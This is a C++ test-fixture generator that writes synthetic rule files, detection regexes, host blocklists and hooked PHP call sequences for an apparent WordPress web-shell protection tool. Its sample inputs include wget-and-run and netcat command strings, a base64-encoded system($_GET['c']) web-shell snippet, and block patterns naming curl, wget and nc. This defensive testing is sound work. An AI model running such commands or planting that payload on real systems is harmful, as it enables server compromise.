/*
 * Builds rule sources and hooked-call sequences as plain text from a small seeded generator. The
 * rules text, the list files and a request each start a generator of their own, so a change to one
 * shape field need not disturb the others. Within one generator each draw advances the shared
 * state, so an added or removed draw changes what follows it. The letters, group names and id
 * ranges are shared between the parts so that references in one text resolve in another.
 */
#include "generated_sources.h"

#include <cstdint>
#include <cstdio>
#include <string>

namespace tavo_test {

namespace {

// A small fixed generator, so that every platform writes the same bytes.
struct lcg {
    uint64_t s;
    uint32_t next() {
        s = s * 6364136223846793005ULL + 1442695040888963407ULL;
        // The low bits of such a generator repeat with short periods, so the low 33 are dropped
        // and 31 remain.
        return static_cast<uint32_t>(s >> 33);
    }
    // n must not be zero; the result lies in 0 to n - 1.
    uint32_t below(uint32_t n) { return next() % n; }
};

const char* const letters[] = {"E", "D", "I", "F", "S", "M", "C"};
const char* const suspicious_groups[] = {"uploads", "webshells", "cache", "themes", "plugins"};
// Bounds the draws from the array above and the loop that writes one file per group, so it has to
// change with the array.
constexpr int suspicious_group_count = 5;
const char* const site_dirs[] = {"wp-content/plugins", "wp-content/themes", "wp-includes", "wp-admin/includes",
                                 "wp-content/uploads"};

// Id 100 gives "wp-content/plugins/module-3/class-100.php": 100 % 5 is 0 and 100 % 97 is 3. The id
// in the name keeps paths distinct when directory and module repeat.
std::string fp_file(int id) {
    return std::string(site_dirs[id % 5]) + "/module-" + std::to_string(id % 97) + "/class-" +
           std::to_string(id) + ".php";
}

// A detection over the call queue: a few letters, some with a repeat.
std::string detection(lcg& r) {
    std::string d;
    const int n = 1 + static_cast<int>(r.below(4));
    for (int i = 0; i < n; ++i) {
        d += letters[r.below(7)];
        // The bar is escaped to match the literal "|" that generated_request puts after each
        // letter; unescaped it would mean alternation. A result can be E\|D\|(?:[A-Z]\|)*, where
        // the repeat lets other calls stand in between.
        d += "\\|";
        if (r.below(5) == 0) d += "(?:[A-Z]\\|)*";
    }
    return d;
}

bool write(const std::string& path, const std::string& text) {
    FILE* f = std::fopen(path.c_str(), "w");
    if (!f) return false;
    const bool ok = std::fwrite(text.data(), 1, text.size(), f) == text.size();
    // fclose runs first, so the file is closed even after a short write, and a failure to flush
    // buffered bytes is reported too.
    return std::fclose(f) == 0 && ok;
}

}  // namespace

std::string generated_rules_yaml(const generated_shape& shape) {
    // Seeded from the rule count alone, so the other shape fields leave this text unchanged.
    lcg r{static_cast<uint64_t>(shape.rules) * 7919 + 1};
    std::string y;
    y.reserve(static_cast<std::size_t>(shape.rules) * 260 + 4096);
    y += "preffix:\n"
         "  - E: [eval, assert, create_function]\n"
         "  - D: [base64_decode, gzinflate, gzuncompress, str_rot13, hex2bin]\n"
         "  - I: [include, include_once, require, require_once]\n"
         "  - F: [fopen, file_put_contents, fwrite, move_uploaded_file]\n"
         "  - S: [system, exec, shell_exec, passthru, popen, proc_open]\n"
         "  - M: [mail]\n"
         "  - C: [curl_exec, fsockopen]\n"
         "danger:\n"
         "  - shell: [system, exec, shell_exec, passthru, popen, proc_open]\n"
         "  - code: [eval, assert, create_function]\n"
         "groups:\n"
         "  - Code: E\n  - Decoders: D\n  - Includes: I\n  - Files: F\n  - Shell: S\n  - Network: [M, C]\n"
         "writeloggers:\n  - fwrite\n  - file_put_contents\n"
         "signs: 20261220\n";

    // At least one entry, since check_fp_list draws below this count and a zero would divide by
    // zero: 5 rules give 1 entry, 1000 give 100.
    const int fps = shape.rules / 10 > 0 ? shape.rules / 10 : 1;
    y += "fp_rules:\n";
    for (int id = 1; id <= fps; ++id) {
        y += "  - fp_rule:\n      fp_id: " + std::to_string(id) + "\n";
        y += "      filename: " + fp_file(id) + "\n";
        y += "      detection: '" + detection(r) + "'\n";
    }

    y += "rules_group:\n";
    // Groups 4 and 8 come out disabled, and app_name_id cycles through 1, 2, 0.
    for (int g = 1; g <= 8; ++g)
        y += "  - group:\n      group_id: " + std::to_string(g) + "\n      group_name: group-" + std::to_string(g) +
             "\n      app_name_id: " + std::to_string(g % 3) + "\n      enabled: " + (g % 4 ? "yes" : "no") + "\n";

    static const char* const actions[] = {"LOG", "BLOCK", "KILL", "LOG_AND_BLOCK"};
    static const char* const funcs[] = {"eval", "assert", "system", "exec", "fopen", "fwrite", "include", "mail"};
    y += "rules:\n";
    for (int i = 0; i < shape.rules; ++i) {
        y += "  - rule:\n      id: " + std::to_string(100000 + i) + "\n";
        y += "      description: generated rule " + std::to_string(i) + "\n";
        y += "      detection: 'r:" + detection(r) + "'\n";
        if (r.below(3) == 0) y += std::string("      funcname: ") + funcs[r.below(8)] + ", " + funcs[r.below(8)] + "\n";
        if (r.below(4) == 0) y += "      check_buf: 'r:(?:wget|curl|nc)\\s+" + std::to_string(i % 50) + "'\n";
        y += "      level: " + std::to_string(1 + r.below(3)) + "\n";
        // Stays within the 8 groups written above, the disabled ones included.
        y += "      group_id: " + std::to_string(1 + r.below(8)) + "\n";
        y += std::string("      action: ") + actions[r.below(4)] + "\n";
        if (i % 10 == 3) {
            const uint32_t a = r.below(suspicious_group_count);
            const uint32_t b = r.below(suspicious_group_count);
            y += std::string("      danger_files: ") + suspicious_groups[a];
            // An equal second draw is left out, so a rule doesn't name the same group twice.
            if (b != a) y += std::string(", ") + suspicious_groups[b];
            y += "\n";
        }
        // Rules 1, 5, 9, 13 and so on; rule 13 also gets danger_files. The ids drawn below run
        // from 1 to fps, so each refers to an entry written above, though one may repeat within a
        // rule.
        if (i % 4 == 1) {
            const int n = 1 + static_cast<int>(r.below(3));
            y += "      check_fp_list: ";
            for (int k = 0; k < n; ++k) {
                if (k) y += ", ";
                y += std::to_string(1 + r.below(static_cast<uint32_t>(fps)));
            }
            y += "\n";
        }
    }
    return y;
}

bool write_generated_sources(const std::string& dir, const generated_shape& shape) {
    // suspicious_names is not part of the seed and its draws come last, so changing it leaves the
    // pattern and host lists as they were.
    lcg r{static_cast<uint64_t>(shape.rce_patterns) * 31 + static_cast<uint64_t>(shape.black_hosts)};
    if (!write(dir + "/rules.yaml", generated_rules_yaml(shape))) return false;

    static const char* const kinds[] = {"block", "kill", "log"};
    static const char* const words[] = {"eval", "assert", "system", "passthru", "wget", "curl", "base64_decode",
                                        "gzinflate", "chmod", "whoami"};
    std::string rce;
    // The digit count is 1 + i % 4: pattern 3 ends in [0-9]{4}, pattern 4 in [0-9]{1}.
    for (int i = 1; i <= shape.rce_patterns; ++i)
        rce += std::to_string(i) + "|" + kinds[r.below(3)] + "|.*\\b" + words[r.below(10)] + "\\s*\\(\\s*" +
               words[r.below(10)] + "[0-9]{" + std::to_string(1 + i % 4) + "}\n";
    if (!write(dir + "/rce_patterns_list", rce)) return false;

    static const char* const tlds[] = {"com", "net", "org", "io", "ru", "info"};
    std::string hosts;
    // The index keeps hosts distinct even when the drawn parts repeat.
    for (int i = 0; i < shape.black_hosts; ++i)
        hosts += "host-" + std::to_string(i) + ".bad-" + std::to_string(r.below(1000)) + "." + tlds[r.below(6)] + "\n";
    if (!write(dir + "/black_urls_list", hosts)) return false;

    if (!write(dir + "/params_pattern_list",
               "eval: rce_patterns_list, log_check_list\nassert: rce_patterns_list\nsystem: rce_patterns_list\n"
               "exec: rce_patterns_list, log_check_list\nfopen: suspicious_files_list\n"
               "curl_exec: black_urls_list\nfsockopen: black_urls_list\n"))
        return false;
    // The bare "cache.php" is an ending of the two entries before it.
    if (!write(dir + "/exclude_files_list",
               "/wp-content/cache/object-cache.php\n/wp-content/advanced-cache.php\ncache.php\n"
               "/var/cache/smarty/compiled.tpl.php\n"))
        return false;

    // Names that end others (".php" ends "shell.php") and repeats across
    // lines, so that the ending test drops some of them.
    static const char* const exts[] = {".php", ".phtml", ".php5", ".phar", ".inc", ".suspected"};
    for (int g = 0; g < suspicious_group_count; ++g) {
        std::string names = "# generated\n";
        for (int i = 0; i < shape.suspicious_names; ++i) {
            // Indexes 12, 25 and 38 give a bare extension, so 40 names hold three of them.
            if (i % 13 == 12) names += std::string(exts[r.below(6)]) + "\n";
            else
                names += std::string(suspicious_groups[g]) + "-" + std::to_string(r.below(200)) + exts[r.below(6)] +
                         "\n";
        }
        // The file suffix is the same group name that danger_files uses in the rules.
        if (!write(dir + "/suspicious_files_list." + suspicious_groups[g], names)) return false;
    }
    return true;
}

}  // namespace tavo_test

namespace tavo_test {

std::vector<generated_call> generated_request(uint64_t seed, int calls) {
    struct family {
        char letter;
        std::vector<const char*> functions;
        std::vector<std::vector<std::string>> params;
    };
    // Letters and functions follow the "preffix" table. Some arguments are made to fit generated
    // check_buf expressions: "wget 7" matches that of rule 57, if it drew one, because 57 % 50 is
    // 7.
    const family families[] = {
        {'E', {"eval", "assert"}, {{"return 1;"}, {"echo $a;"}, {"system('wget 12 http://x');"}}},
        {'D', {"base64_decode", "gzinflate", "str_rot13"}, {{"aGVsbG8="}, {"c3lzdGVtKCRfR0VUWydjJ10pOw=="}}},
        {'I',
         {"include", "include_once", "require_once"},
         {{"wp-load.php"},
          {"/var/www/html/wp-content/plugins/module-3/class-13.php"},
          {"wp-content/uploads/2024/shell.php"},
          {"/var/www/html/wp-content/cache/object-cache.php"}}},
        {'F',
         {"fopen", "file_put_contents", "fwrite"},
         {{"/var/www/html/wp-content/themes/t/header.php", "r"},
          {"/var/www/html/wp-content/uploads/a.phtml", "w"},
          {"/var/www/html/wp-content/cache/page.html", "w"},
          {"#resource", "<html>"}}},
        {'S', {"system", "exec", "shell_exec"}, {{"ls -la"}, {"wget 7 http://198.51.100.7/x.sh"}, {"nc 31 10.0.0.1"}}},
        {'M', {"mail"}, {{"admin@example.net", "New comment", "..."}}},
        {'C', {"curl_exec", "fsockopen"}, {{"https://api.wordpress.org/core/"}, {"smtp.example.net", "587"}}},
    };
    lcg r{seed * 2654435761ULL + 17};
    std::vector<generated_call> request;
    std::string queue;
    for (int i = 0; i < calls; ++i) {
        const family& f = families[r.below(7)];
        // Newest first: an E call followed by a D call gives "D|E|".
        queue = std::string(1, f.letter) + "|" + queue;
        // Cuts the oldest calls off the end. Each call takes two characters, so 1000 keeps 500
        // whole entries.
        if (queue.size() > 1000) queue.resize(1000);
        // Each call keeps its own copy of the queue as it stood then. Function and arguments are
        // drawn separately within the family, so fwrite may get a path and "r".
        request.push_back({f.functions[r.below(static_cast<uint32_t>(f.functions.size()))], queue,
                           f.params[r.below(static_cast<uint32_t>(f.params.size()))]});
    }
    return request;
}

}  // namespace tavo_test
